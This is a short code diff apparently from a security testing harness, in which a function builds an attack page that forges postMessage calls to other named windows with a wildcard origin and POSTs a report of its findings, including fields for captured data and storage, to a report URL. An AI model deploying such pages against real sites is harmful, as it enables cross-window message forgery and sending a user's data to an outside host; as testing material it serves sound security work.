@@ -153,7 +153,7 @@ export function reachingPage(attackCase: string, reportUrl: string): string {
     var named = window.open('', name);
     if (named && named !== window) { found.push('the window ' + name); windows.push(named); }
   });
-  windows.forEach(function (w) { try { w.postMessage(forged, '*'); w.postMessage('trailnest-envelope-turn', '*'); } catch (e) {} });
+  windows.forEach(function (w) { try { w.postMessage(forged, '*'); } catch (e) {} });
   fetch(${jsString(reportUrl)}, { method: 'POST', mode: 'no-cors', body: JSON.stringify({ case: ${jsString(attackCase)}, where: location.href, found: found, captured: [], storage: [] }) });
 })();`,
   );
